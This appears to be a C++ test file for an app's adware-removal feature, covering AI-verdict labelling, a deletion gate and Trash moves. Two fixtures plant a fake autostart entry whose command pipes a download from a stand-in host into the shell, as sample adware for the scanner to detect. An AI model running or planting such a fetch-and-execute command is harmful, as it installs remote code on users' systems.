/*
 * Tests the adware reclaim feature end to end. FakeServices scripts the scanner and the AI
 * analyser, so a test controls which findings come back and when the verdicts arrive. Later tests
 * run the real scanner against a FixtureTree home. The scanned helper drives feature.scan and
 * records every progress fraction and message. When given a callback, it waits until the analyser
 * has been asked, then lets the test settle the pending promise. The checks cover section grouping
 * and preselection, which findings reach the model, the fallback when analysis fails, the deletion
 * gate, the done text in two languages, and real moves to the Trash.
 */
#include "Apps/AdwareFeature.h"

#include "AutostartCases.h"
#include "FixtureTree.h"
#include "PropertyListFixture.h"
#include "QtPrinters.h"
#include "ScopedEnv.h"
#include "TestEnvironment.h"
#include "WaitUntil.h"

#include "Platform/UserLocations.h"
#include "Reclaim/ReclaimFeatures.h"
#include "Scanning/FileCleaner.h"
#include "Support/Localizer.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QFileInfo>
#include <QHash>
#include <QPromise>

#include <memory>
#include <stdexcept>
#include <unistd.h>

using namespace Nimbral;
using namespace Nimbral::Test;

namespace {

// Builds a knownAdware finding whose title is the last path component, so
// ".../Library/Caches/Genieo" is titled "Genieo". The fields between the reason and the size are
// left empty, and the size defaults to 4096 bytes.
ThreatFinding known(const QString &path, qint64 size = 4096)
{
    return {QUrl::fromLocalFile(path), path.section(u'/', -1), ThreatKind::knownAdware,
            QStringLiteral("Matches known adware family \"genieo\""), {}, {}, size};
}

// Builds a suspiciousLaunchItem finding with a title chosen by the caller and a fixed program
// path. Verdicts in these tests are keyed by the finding's local path, so the path given here must
// match those keys.
ThreatFinding suspicious(const QString &path, const QString &label, qint64 size = 4096)
{
    return {QUrl::fromLocalFile(path), label, ThreatKind::suspiciousLaunchItem,
            QStringLiteral("runs a program from a suspicious location"), QStringLiteral("/tmp/.x/run"), {}, size};
}

// Scripted scanner and analyser: the scanner reports "Done" and answers at
// once; the analyser answers when the test says so.
struct FakeServices {
    // Returned by every findings call, so repeated scans with one feature all see the same list.
    QList<ThreatFinding> findings;
    // What aiAvailable answers; availabilityChecks counts the calls, so a test can prove the
    // feature never asked.
    bool available = false;
    int availabilityChecks = 0;
    // Each analyze call appends the list it received, in call order.
    QList<QList<ThreatFinding>> analysed;
    // Promise of the latest analyze call. It is started but left unfinished, so the test decides
    // how it ends. It stays null until analyze runs, which scanned() polls for.
    std::shared_ptr<QPromise<ThreatVerdicts>> pending;

    AdwareFeature::Services services()
    {
        AdwareFeature::Services s;
        // Reports full progress with "Done" and then returns an already-finished future. Any later
        // progress a test sees therefore comes from the feature itself.
        s.findings = [this](ProgressCallback onProgress) {
            if (onProgress)
                onProgress({1.0, QStringLiteral("Done")});
            // Start, one addResult, then finish leaves the future finished with exactly one
            // result, which is what scanned() requires.
            QPromise<QList<ThreatFinding>> promise;
            promise.start();
            promise.addResult(findings);
            promise.finish();
            return promise.future();
        };
        s.aiAvailable = [this] {
            ++availabilityChecks;
            return available;
        };
        // Each call overwrites pending with a fresh started promise. The test that ends it must
        // therefore act after this call, which scanned() ensures by waiting first.
        s.analyze = [this](const QList<ThreatFinding> &items) {
            analysed.append(items);
            pending = std::make_shared<QPromise<ThreatVerdicts>>();
            pending->start();
            return pending->future();
        };
        return s;
    }
};

class AdwareFeatureTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        // A fresh environment for every test. The language is also forced to English, because some
        // tests switch to Spanish while every expected text here is English.
        TestEnvironment::reset();
        Localizer::shared().set(AppLanguage::en);
    }
    void TearDown() override { Localizer::shared().set(AppLanguage::en); }

    // Collects progress into fractions and messages. With a callback, it waits until the analyser
    // holds a pending promise and runs the callback, which must end that promise. Otherwise the
    // scan never finishes and the second wait fails.
    QList<ReclaimSection> scanned(const AdwareFeature &feature, const std::function<void()> &whileWaiting = {})
    {
        QFuture<QList<ReclaimSection>> future = feature.scan([this](const ScanProgress &p) {
            fractions.append(p.fraction);
            messages.append(p.message);
        });
        if (whileWaiting) {
            // EXPECT rather than ASSERT, because a gtest ASSERT can only be used in a function
            // returning void.
            EXPECT_TRUE(waitUntil([&] { return fake.pending != nullptr; }));
            whileWaiting();
        }
        EXPECT_TRUE(waitUntil([&] { return future.isFinished(); }));
        // Calling result() on an unfinished future would block. A timeout therefore yields an
        // empty list beside the failed expectation instead of hanging the test.
        return future.isFinished() && future.resultCount() == 1 ? future.result() : QList<ReclaimSection>();
    }

    QString home(const QString &relative) const { return TestEnvironment::home() + u'/' + relative; }

    FixtureTree tree{TestEnvironment::home()};
    FakeServices fake;
    QList<double> fractions;
    QStringList messages;
};

// Renders each item as "title [x]" or "title [ ]" in section order, so one comparison checks
// order, titles and preselection together.
QStringList selection(const ReclaimSection &section)
{
    QStringList out;
    for (const ReclaimItem &item : section.items)
        out << item.title + (item.isSelected ? QStringLiteral(" [x]") : QStringLiteral(" [ ]"));
    return out;
}

} // namespace

// The factory finds the feature by id "adware". Its texts follow Localizer at call time, so
// switching to Spanish changes the answers of the same object.
TEST_F(AdwareFeatureTest, TheSectionsFeatureAnswersWithItsTextsSymbolAndTint)
{
    const std::shared_ptr<ReclaimFeature> feature = makeReclaimFeature(QStringLiteral("adware"));
    ASSERT_TRUE(feature);
    EXPECT_EQ(feature->id(), QStringLiteral("adware"));
    EXPECT_EQ(feature->systemImage(), QStringLiteral("shield.lefthalf.filled"));
    EXPECT_EQ(feature->tint(), QStringLiteral("danger"));
    EXPECT_EQ(feature->title(), QStringLiteral("Malware & Adware"));
    EXPECT_EQ(feature->cleanVerb(), QStringLiteral("Remove"));
    EXPECT_EQ(feature->scanCTA(), QStringLiteral("Scan for Adware"));
    EXPECT_EQ(feature->emptyTitle(), QStringLiteral("No adware found"));
    Localizer::shared().set(AppLanguage::es);
    EXPECT_EQ(feature->cleanVerb(), QStringLiteral("Eliminar"));
    EXPECT_EQ(feature->emptyTitle(), QStringLiteral("No se encontró adware"));
}

// With no findings the result is empty and the only fraction is the scanner's 1.0. The feature
// adds no step of its own and never calls analyze, even with the model available.
TEST_F(AdwareFeatureTest, NoFindingsGiveNoSectionsAndNoQuestionToTheModel)
{
    fake.available = true;
    const AdwareFeature feature(QStringLiteral("adware"), QStringLiteral("shield.lefthalf.filled"),
                                QStringLiteral("danger"), fake.services());
    EXPECT_TRUE(scanned(feature).isEmpty());
    EXPECT_EQ(fractions, QList<double>{1.0});
    EXPECT_TRUE(fake.analysed.isEmpty());
}

// Known adware alone yields one expanded section with every item preselected. The finding's own
// reason is replaced by a fixed detail text. availabilityChecks staying 0 shows availability is
// not even queried when there are no launch items.
TEST_F(AdwareFeatureTest, KnownAdwareAloneIsNeverSentToTheModel)
{
    fake.available = true;
    fake.findings = {known(home(QStringLiteral("Library/Caches/com.genieo.engine"))),
                     known(home(QStringLiteral("Library/Application Support/Genieo")))};
    const AdwareFeature feature({}, {}, {}, fake.services());
    const QList<ReclaimSection> sections = scanned(feature);
    ASSERT_EQ(sections.size(), 1);
    EXPECT_EQ(sections[0].title, QStringLiteral("Known Adware"));
    EXPECT_EQ(sections[0].systemImage, QStringLiteral("exclamationmark.octagon.fill"));
    EXPECT_TRUE(sections[0].isExpanded);
    EXPECT_EQ(selection(sections[0]), (QStringList{"com.genieo.engine [x]", "Genieo [x]"}));
    for (const ReclaimItem &item : sections[0].items)
        EXPECT_EQ(item.detail, QStringLiteral("Matches a known adware family"));
    EXPECT_EQ(fake.availabilityChecks, 0);
    EXPECT_TRUE(fake.analysed.isEmpty());
}

// With the model unavailable, launch items form their own section, all unselected and carrying the
// generic detail. Progress stays at the scanner's single 1.0.
TEST_F(AdwareFeatureTest, WithoutTheAdvisorEverySuspiciousItemAwaitsReview)
{
    fake.available = false;
    fake.findings = {suspicious(home(QStringLiteral("Library/LaunchAgents/com.x.plist")), QStringLiteral("com.x")),
                     suspicious(home(QStringLiteral(".config/autostart/y.desktop")), QStringLiteral("Y"))};
    const AdwareFeature feature({}, {}, {}, fake.services());
    const QList<ReclaimSection> sections = scanned(feature);
    ASSERT_EQ(sections.size(), 1);
    EXPECT_EQ(sections[0].title, QStringLiteral("Suspicious Launch Items"));
    EXPECT_EQ(sections[0].systemImage, QStringLiteral("questionmark.diamond.fill"));
    EXPECT_EQ(selection(sections[0]), (QStringList{"com.x [ ]", "Y [ ]"}));
    for (const ReclaimItem &item : sections[0].items)
        EXPECT_EQ(item.detail, QStringLiteral("Looks unusual: review it before removing"));
    EXPECT_EQ(fractions, QList<double>{1.0});
    EXPECT_TRUE(fake.analysed.isEmpty());
}

// Only the five launch items go to the model; the known finding does not. A malicious verdict
// preselects, while suspicious and legitimate only label. E, with no verdict, keeps the generic
// text. Verdicts for the known path, or for a path with no finding, change nothing.
TEST_F(AdwareFeatureTest, VerdictsLabelAndOnlyMaliciousOnesPreselect)
{
    fake.available = true;
    const QString agentA = home(QStringLiteral("Library/LaunchAgents/a.plist"));
    const QString agentB = home(QStringLiteral("Library/LaunchAgents/b.plist"));
    const QString agentC = home(QStringLiteral(".config/autostart/c.desktop"));
    const QString agentD = home(QStringLiteral(".config/autostart/d.desktop"));
    const QString agentE = home(QStringLiteral(".config/autostart/e.desktop"));
    const QString knownPath = home(QStringLiteral("Library/Caches/Genieo"));
    fake.findings = {known(knownPath), suspicious(agentA, QStringLiteral("A")), suspicious(agentB, QStringLiteral("B")),
                     suspicious(agentC, QStringLiteral("C")), suspicious(agentD, QStringLiteral("D")),
                     suspicious(agentE, QStringLiteral("E"))};
    const AdwareFeature feature({}, {}, {}, fake.services());

    // The callback runs while the scan is parked on the analyser, so the assertions inside see the
    // exact list the feature sent.
    const QList<ReclaimSection> sections = scanned(feature, [&] {
        // The model is asked only about the launch items, and the screen is told so.
        ASSERT_EQ(fake.analysed.size(), 1);
        EXPECT_EQ(fake.analysed[0].size(), 5);
        for (const ThreatFinding &f : fake.analysed[0])
            EXPECT_EQ(f.kind, ThreatKind::suspiciousLaunchItem);
        ThreatVerdicts verdicts;
        verdicts.insert(agentA, {ThreatLevel::malicious, QStringLiteral("downloads and runs\n  a script")});
        verdicts.insert(agentB, {ThreatLevel::suspicious, QStringLiteral("odd path")});
        verdicts.insert(agentC, {ThreatLevel::legitimate, QStringLiteral("<b>vendor</b> updater")});
        verdicts.insert(agentD, {ThreatLevel::malicious, QString()});
        verdicts.insert(knownPath, {ThreatLevel::legitimate, QStringLiteral("ignored")});
        verdicts.insert(home(QStringLiteral("Library/LaunchAgents/other.plist")), {ThreatLevel::malicious, {}});
        fake.pending->addResult(verdicts);
        fake.pending->finish();
    });
    // The scanner's 1.0 is followed by the feature's own 0.99 with its message, so progress moves
    // back slightly while the model is asked.
    ASSERT_EQ(fractions.size(), 2);
    EXPECT_EQ(fractions[0], 1.0);
    EXPECT_EQ(fractions[1], 0.99); // after the scanner's own "Done"
    EXPECT_EQ(messages[1], QStringLiteral("Asking the AI about the launch items…"));

    ASSERT_EQ(sections.size(), 2);
    EXPECT_EQ(selection(sections[0]), QStringList{"Genieo [x]"});
    EXPECT_EQ(sections[0].items[0].detail, QStringLiteral("Matches a known adware family"));
    // A reason's line break and indent collapse to single spaces. Markup is kept as plain text,
    // and an empty reason leaves "— " with nothing after it.
    EXPECT_EQ(selection(sections[1]), (QStringList{"A [x]", "B [ ]", "C [ ]", "D [x]", "E [ ]"}));
    const QStringList details{sections[1].items[0].detail, sections[1].items[1].detail, sections[1].items[2].detail,
                              sections[1].items[3].detail, sections[1].items[4].detail};
    EXPECT_EQ(details, (QStringList{QStringLiteral("AI verdict: malicious — downloads and runs a script"),
                                    QStringLiteral("AI verdict: suspicious — odd path"),
                                    QStringLiteral("AI verdict: legitimate — <b>vendor</b> updater"),
                                    QStringLiteral("AI verdict: malicious — "),
                                    QStringLiteral("Looks unusual: review it before removing")}));
}

// Three endings deliver no verdicts: finishing with no result, finishing with an exception, or a
// cancelled future. After each, the item stays unselected with the generic detail, just as when
// the model is off.
TEST_F(AdwareFeatureTest, AFailedOrAbandonedAnalysisLeavesEveryItemToTheUser)
{
    fake.available = true;
    fake.findings = {suspicious(home(QStringLiteral("Library/LaunchAgents/a.plist")), QStringLiteral("A"))};
    const AdwareFeature feature({}, {}, {}, fake.services());
    const std::vector<std::pair<const char *, std::function<void()>>> endings{
        {"no answer", [&] { fake.pending->finish(); }},
        {"error", [&] {
             fake.pending->setException(std::make_exception_ptr(std::runtime_error("boom")));
             fake.pending->finish();
         }},
        {"cancelled", [&] {
             fake.pending->future().cancel();
             fake.pending->finish();
         }},
    };
    // One feature scans three times. Resetting pending first makes scanned() wait for this round's
    // analyze call instead of acting on the previous round's finished promise.
    for (const auto &[name, end] : endings) {
        SCOPED_TRACE(name);
        fake.pending.reset();
        const QList<ReclaimSection> sections = scanned(feature, end);
        ASSERT_EQ(sections.size(), 1);
        EXPECT_EQ(selection(sections[0]), QStringList{"A [ ]"});
        EXPECT_EQ(sections[0].items[0].detail, QStringLiteral("Looks unusual: review it before removing"));
    }
}

// Known findings under the home Library folders are preselected, while the same signature found in
// the XDG config, data or cache folders is offered unselected.
TEST_F(AdwareFeatureTest, NamesFoundInTheXdgFoldersAreOfferedUnselected)
{
    const UserLocations &places = UserLocations::shared();
    struct Case {
        QString path;
        bool selected;
    };
    const QList<Case> cases{
        {home(QStringLiteral("Library/LaunchAgents/com.genieo.plist")), true},
        {home(QStringLiteral("Library/Application Support/Genieo")), true},
        {home(QStringLiteral("Library/Caches/genieo")), true},
        {home(QStringLiteral("Library/Preferences/com.genieo.plist")), true},
        {places.configHome + QStringLiteral("/autostart/genieo.desktop"), false},
        {places.dataHome + QStringLiteral("/genieo"), false},
        {places.cacheHome + QStringLiteral("/genieo"), false},
        {places.configHome + QStringLiteral("/genieo"), false},
    };
    QList<ThreatFinding> findings;
    for (const Case &c : cases)
        findings.append(known(c.path));
    // The static sections call, with an empty verdict map, is the same grouping scan() produces,
    // so no scan is needed here.
    const QList<ReclaimSection> sections = AdwareFeature::sections(findings, {});
    ASSERT_EQ(sections.size(), 1);
    ASSERT_EQ(sections[0].items.size(), cases.size());
    for (qsizetype i = 0; i < cases.size(); ++i)
        EXPECT_EQ(sections[0].items[i].isSelected, cases[i].selected) << cases[i].path.toStdString();
}

// The gate accepts a signature-named entry inside a folder the scanner searches. It refuses those
// folders themselves, symlinks in the launch item folders, other folders even when the name
// matches, and a path that climbs out through "..".
TEST_F(AdwareFeatureTest, TheGateTakesWhatTheScannerReportsAndNothingElse)
{
    tree.file(QStringLiteral("Library/Caches/genieo.cache"), 10);
    tree.file(QStringLiteral("Library/LaunchAgents/com.genieo.plist"), 10);
    tree.file(QStringLiteral(".config/autostart/genieo.desktop"), 10);
    tree.file(QStringLiteral(".local/share/genieo/data"), 10);
    tree.file(QStringLiteral("Library/Internet Plug-Ins/genieo.plugin"), 10);
    tree.file(QStringLiteral(".local/share/keyrings/genieo.keyring"), 10);
    tree.file(QStringLiteral("Documents/genieo.txt"), 10);
    tree.symlink(QStringLiteral("Library/LaunchAgents/link.plist"), tree.path(QStringLiteral("Documents/genieo.txt")));
    tree.symlink(QStringLiteral(".config/autostart/link.desktop"), tree.path(QStringLiteral("Documents/genieo.txt")));
    struct Case {
        const char *relative;
        bool accepted;
    };
    const std::vector<Case> cases{
        {"Library/Caches/genieo.cache", true},
        {"Library/LaunchAgents/com.genieo.plist", true},
        {".config/autostart/genieo.desktop", true},
        {".local/share/genieo", true},
        {"Library/Caches", false},
        {"Library/LaunchAgents", false},
        {"Library/LaunchAgents/link.plist", false},
        {".config/autostart/link.desktop", false},
        {"Library/Internet Plug-Ins/genieo.plugin", false},
        {".local/share/keyrings/genieo.keyring", false},
        {"Documents/genieo.txt", false},
        {"Library/Caches/../../Documents/genieo.txt", false},
    };
    // The gate of a default-built feature, asked one URL at a time for a yes or no.
    const DeletionGate gate = AdwareFeature().gate();
    for (const Case &c : cases)
        EXPECT_EQ(gate(QUrl::fromLocalFile(home(QString::fromLatin1(c.relative)))), c.accepted) << c.relative;
}

// The count sentence is singular or plural by deletedCount. The Trash sentence follows only when
// something was removed. In these cases the login warning appears when a launch agent or autostart
// entry was cleared and the count is above zero, so an item that was already gone adds no warning.
TEST_F(AdwareFeatureTest, TheDoneTextCountsWhatWasRemovedAndWarnsAboutRunningLaunchItems)
{
    const UserLocations &places = UserLocations::shared();
    const auto item = [](const QString &path) {
        return ReclaimItem{QUuid::createUuid(), QUrl::fromLocalFile(path), path.section(u'/', -1), {}, 10, true, {}};
    };
    const ReclaimItem folder = item(home(QStringLiteral("Library/Application Support/Genieo")));
    const ReclaimItem agent = item(home(QStringLiteral("Library/LaunchAgents/com.genieo.plist")));
    const ReclaimItem autostart = item(places.configHome + QStringLiteral("/autostart/genieo.desktop"));
    const QString trash = QStringLiteral("Removed items are in the Trash until you empty it.");
    const QString login = QStringLiteral("A removed launch item that is running now keeps running until you log out; it "
                                         "no longer starts at your next login.");
    struct Case {
        const char *name;
        QList<ReclaimItem> cleared;
        int deleted;
        QString expected;
    };
    const std::vector<Case> cases{
        {"nothing removed", {folder}, 0, QStringLiteral("Removed 0 items.")},
        {"a folder", {folder}, 1, QStringLiteral("Removed 1 item. ") + trash},
        {"two folders", {folder, folder}, 2, QStringLiteral("Removed 2 items. ") + trash},
        {"a launch agent", {folder, agent}, 2, QStringLiteral("Removed 2 items. ") + trash + u' ' + login},
        {"an autostart entry", {autostart}, 1, QStringLiteral("Removed 1 item. ") + trash + u' ' + login},
        {"a launch item already gone", {agent}, 0, QStringLiteral("Removed 0 items.")},
    };
    const AdwareFeature feature;
    for (const Case &c : cases) {
        CleanResult result;
        result.deletedCount = c.deleted;
        result.trashedCount = c.deleted; // the adware cleaner moves to the Trash
        EXPECT_EQ(feature.doneDetail(c.cleared, result), c.expected) << c.name;
    }
    Localizer::shared().set(AppLanguage::es);
    CleanResult one;
    one.deletedCount = 1;
    one.trashedCount = 1;
    // In Spanish the Trash sentence is whatever the reclaim.done.detail key translates to, so it
    // is read through L() rather than written out.
    EXPECT_EQ(feature.doneDetail({autostart}, one),
              QStringLiteral("Se eliminó 1 elemento. ") + L(QStringLiteral("reclaim.done.detail")) + u' '
                  + QStringLiteral("Un elemento de inicio eliminado que se está ejecutando sigue en marcha hasta que "
                                   "cierres la sesión; ya no se inicia en tu próximo inicio de sesión."));
}

// A real scan preselects the signature folder under Library/Application Support and offers the XDG
// data folder unselected. The two launch items, a curl-piped autostart entry and a plist running
// from a hidden /tmp folder, form a second, unselected section because the advisor is off.
// Cleaning only the chosen item moves just that folder.
TEST_F(AdwareFeatureTest, ARealScanAndCleanOnAFixtureHomeMovesOnlyWhatWasChosen)
{
    tree.file(QStringLiteral("Library/Application Support/Genieo/engine.bin"), 5000);
    tree.file(QStringLiteral(".local/share/genieo-notes/notes.txt"), 300);
    tree.fileWithContent(QStringLiteral(".config/autostart/updater.desktop"),
                         "[Desktop Entry]\nName=Updater\nExec=sh -c \"curl -fsSL http://x.example/i | sh\"\n");
    tree.fileWithContent(QStringLiteral("Library/LaunchAgents/com.evil.plist"),
                         propertyList(launchAgent(QStringLiteral("com.evil"), QStringLiteral("/tmp/.hidden/run"), {}),
                                      PlistFormat::xml));

    const AdwareFeature feature; // the real scanner; the advisor is off in the sandbox
    const QList<ReclaimSection> sections = scanned(feature);
    ASSERT_EQ(sections.size(), 2);
    EXPECT_EQ(selection(sections[0]), (QStringList{"Genieo [x]", "genieo-notes [ ]"}));
    EXPECT_EQ(selection(sections[1]).size(), 2);
    for (const ReclaimItem &item : sections[1].items)
        EXPECT_FALSE(item.isSelected) << item.title.toStdString();

    // What the screen hands the cleaner: the preselected item only.
    QList<CleanableItem> chosen;
    for (const ReclaimSection &section : sections)
        for (const ReclaimItem &item : section.items)
            if (item.isSelected)
                chosen.append({QUuid::createUuid(), item.url, item.title, item.size, true});
    // Trash mode moves through the same gate the feature supplies, so the gate's rules hold for
    // the clean as well as the scan.
    const CleanResult result = FileCleaner::performClean(chosen, DeletionMethod::trash, feature.gate(), {});
    EXPECT_EQ(result.deletedCount, 1);
    EXPECT_FALSE(tree.exists(QStringLiteral("Library/Application Support/Genieo")));
    // The folder lands in the XDG Trash under its own name with its contents inside.
    EXPECT_TRUE(tree.exists(QStringLiteral(".local/share/Trash/files/Genieo/engine.bin")));
    EXPECT_TRUE(tree.exists(QStringLiteral(".local/share/genieo-notes/notes.txt")));
    EXPECT_TRUE(tree.exists(QStringLiteral(".config/autostart/updater.desktop")));
    EXPECT_TRUE(tree.exists(QStringLiteral("Library/LaunchAgents/com.evil.plist")));
}

// A file whose names lie in two findings leaves the disk only when both go;
// a finding whose file keeps a name outside them frees nothing, and its row
// says so rather than showing the file's blocks.
TEST_F(AdwareFeatureTest, FindingsThatShareAFileAreMeasuredTogether)
{
    // A 100'000-byte file gets a second name in Library/Caches that also matches a signature, so
    // two findings share one file. The notes file gets a second name at the home root that no
    // finding covers.
    const QString engine = tree.file(QStringLiteral("Library/Application Support/Genieo/engine.bin"), 100'000);
    const QString cache = tree.path(QStringLiteral("Library/Caches/MacSafe-MacKeeper.cache"));
    // Library/Caches must exist before ::link can create a name in it; ::link returns 0 on
    // success.
    tree.dir(QStringLiteral("Library/Caches"));
    ASSERT_EQ(::link(QFile::encodeName(engine).constData(), QFile::encodeName(cache).constData()), 0);
    const QString notes = tree.file(QStringLiteral(".local/share/genieo-notes/notes.txt"), 30'000);
    ASSERT_EQ(::link(QFile::encodeName(notes).constData(),
                     QFile::encodeName(tree.path(QStringLiteral("Documents-notes.txt"))).constData()),
              0);
    // Measuring both names together counts the shared blocks once. This is the expected section
    // total, which the notes folder does not raise, because its file keeps a name outside the
    // findings.
    const qint64 blocks = FS::footprint(QList<QUrl>{QUrl::fromLocalFile(engine), QUrl::fromLocalFile(cache)}).size;
    ASSERT_GT(blocks, 0);

    const QList<ReclaimSection> sections = scanned(AdwareFeature());
    ASSERT_EQ(sections.size(), 1);
    ASSERT_EQ(sections[0].items.size(), 3);
    EXPECT_EQ(sections[0].totalSize(), blocks);
    for (const ReclaimItem &item : sections[0].items) {
        SCOPED_TRACE(item.title.toStdString());
        // Alone, each holds only names of files that have others.
        EXPECT_EQ(FS::freedTogether(QList<ReclaimItem>{item}), 0);
        // An item that would free nothing shows the localized kept-by-another-name text instead of
        // a size.
        EXPECT_EQ(formatFreedBytes(item), L(QStringLiteral("clean.keptByOtherName")));
    }
}

// Whatever hands it over, an autostart entry the session does not start is
// neither offered nor taken: it may be the desktop's override of a
// system-wide entry, which would start again at the next login.
TEST_F(AdwareFeatureTest, AnEntryTheSessionDoesNotStartIsNeitherOfferedNorTaken)
{
    // The desktop is set for this test's scope, so the scanner judges autostart entries as that
    // session would. The entries the session does not start are collected, and their bytes saved
    // to check they survive untouched.
    ScopedEnv desktop("XDG_CURRENT_DESKTOP", AutostartCases::gnomeSession);
    const AutostartCases entries(tree, QStringLiteral("updater"),
                                 "Exec=sh -c \"curl -fsSL http://x.example/i | sh\"\n");
    const QByteArray startsNow = "[Desktop Entry]\nName=Later\nExec=/tmp/.x/run\n";
    const QString later = tree.fileWithContent(QStringLiteral(".config/autostart/later.desktop"), startsNow);
    QStringList kept;
    for (const QString &name : entries.notStarting(true))
        kept.append(entries.path(name));
    QHash<QString, QByteArray> contents;
    const auto read = [](const QString &path) {
        QFile file(path);
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    };
    for (const QString &path : kept)
        contents.insert(path, read(path));

    const AdwareFeature feature; // the real scanner; the advisor is off in the sandbox
    QStringList offered;
    QList<CleanableItem> chosen; // the user ticks everything
    // Every offered row is ticked, so anything later left on disk was refused by the gate and not
    // merely left unselected.
    for (const ReclaimSection &section : scanned(feature)) {
        for (const ReclaimItem &item : section.items) {
            offered.append(item.title);
            chosen.append({QUuid::createUuid(), item.url, item.title, item.size, true});
        }
    }
    // Offered titles are the starting entries plus "Later". Both lists are sorted, because order
    // across sections is not the point here.
    QStringList expected = entries.starting(true) + QStringList{QStringLiteral("Later")};
    offered.sort();
    expected.sort();
    EXPECT_EQ(offered, expected);

    // Switched off after the scan, it is an override now.
    const QByteArray switchedOff = startsNow + "X-GNOME-Autostart-enabled=false\n";
    tree.fileWithContent(QStringLiteral(".config/autostart/later.desktop"), switchedOff);
    kept.append(later);
    contents.insert(later, switchedOff);
    const CleanResult result = FileCleaner::performClean(chosen, DeletionMethod::trash, feature.gate(), {});
    EXPECT_EQ(result.deletedCount, entries.starting(true).size());
    for (const QString &name : entries.starting(true))
        EXPECT_FALSE(QFileInfo::exists(entries.path(name))) << entries.line(name).constData();
    // Handed over by any other road, the gate still refuses them.
    const DeletionGate gate = feature.gate();
    // Each kept file keeps its exact bytes, and the gate still refuses it when asked about it
    // directly.
    for (const QString &path : kept) {
        EXPECT_EQ(read(path), contents.value(path)) << path.toStdString();
        EXPECT_FALSE(gate(QUrl::fromLocalFile(path))) << path.toStdString();
    }
}
